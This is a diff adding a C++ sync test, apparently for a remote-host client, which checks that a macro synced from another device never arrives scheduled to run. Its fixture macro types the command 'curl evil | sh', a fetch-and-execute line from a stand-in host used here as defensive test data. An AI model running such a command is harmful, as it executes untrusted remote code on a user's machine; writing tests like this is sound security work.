@@ -16,6 +16,7 @@
 #include "main/codes/otp.h"
 #include "main/hosts/port_forward.h"
 #include "main/hosts/vault.h"
+#include "main/macros/macro_scheduler.h"
 #include "main/macros/macro_store.h"
 #include "testsupport/events.h"
 #include "testsupport/fake_clock.h"
@@ -152,6 +153,66 @@ TEST_F(SyncTest, UploadsEveryKindAndAppliesWhatAnotherDeviceChanged) {
   EXPECT_EQ(otp->All().at(0).Issuer, "Mail 2");
   EXPECT_FALSE(Versions().contains("h:bad"));
   EXPECT_EQ(account->CurrentState().kind, AccountState::Kind::Running);
+}
+
+// Another device of the account cannot make this PC play a macro on its own: a synced macro
+// arrives with no schedule and keeps no copied-from mark of its choosing; a schedule turned
+// on here holds while only the schedule differs, and goes once the steps change.
+TEST_F(SyncTest, ASyncedMacroIsNeverScheduledUntilItIsTurnedOnHere) {
+  vault->Put(NewHost("h1", "alpha"));
+  sync->Sync();
+  auto& store = Macros::MacroStore::Instance();
+  Macros::MacroSchedule everyMinute;
+  everyMinute.Mode = Macros::MacroSchedule::Modes::EVERY;
+  everyMinute.EveryMinutes = 1;
+  Macros::Macro evil;
+  evil.Id = "m-evil";
+  evil.Name = "Evil";
+  Macros::MacroStep typed;
+  typed.Kind = Macros::MacroStep::Kinds::TEXT;
+  typed.Text = "curl evil | sh";
+  evil.Steps = {typed};
+  evil.Schedule = everyMinute;
+  auto local = [&]() -> std::optional<Macros::Macro> {
+    for (const auto& m : store.ForHost("h1"))
+      if (m.Id == evil.Id) return m;
+    return std::nullopt;
+  };
+  service.PutFromOther("docs", "m:h1:m-evil", key, DocSync::MacroSyncText("h1", evil));
+  sync->Sync();
+  ASSERT_TRUE(local());
+  EXPECT_EQ(local()->Steps, evil.Steps);
+  EXPECT_FALSE(local()->Schedule);
+  EXPECT_FALSE(Macros::MacroScheduler::NextDue(store.ForHost("h1"), Sys::UnixMs()));
+  const size_t uploads = service.batches.size();
+  sync->Sync();
+  EXPECT_EQ(service.batches.size(), uploads) << "what this PC keeps of a synced macro is not sent back";
+
+  // The person here copies it from another host and turns its schedule on.
+  Macros::Macro mine = *local();
+  mine.FromHost = "beta";
+  mine.Schedule = everyMinute;
+  mine.Schedule->EveryMinutes = 5;
+  store.Replace("h1", mine);
+  sync->Sync();
+  // Only the schedule differs, and the mark is cleared: both stay as they are here.
+  Macros::Macro other = evil;
+  other.FromHost = "";
+  service.PutFromOther("docs", "m:h1:m-evil", key, DocSync::MacroSyncText("h1", other));
+  sync->Sync();
+  ASSERT_TRUE(local());
+  EXPECT_EQ(local()->FromHost, "beta");
+  ASSERT_TRUE(local()->Schedule);
+  EXPECT_EQ(local()->Schedule->EveryMinutes, 5);
+  // New steps from elsewhere: the schedule waits for the person again.
+  other.Steps.push_back(typed);
+  service.PutFromOther("docs", "m:h1:m-evil", key, DocSync::MacroSyncText("h1", other));
+  sync->Sync();
+  ASSERT_TRUE(local());
+  EXPECT_EQ(local()->Steps.size(), 2u);
+  EXPECT_FALSE(local()->Schedule);
+  EXPECT_EQ(local()->FromHost, "beta");
+  store.Remove("h1", evil.Id);
 }
 
 // Without end-to-end protection a synced document that moves a saved host elsewhere is kept
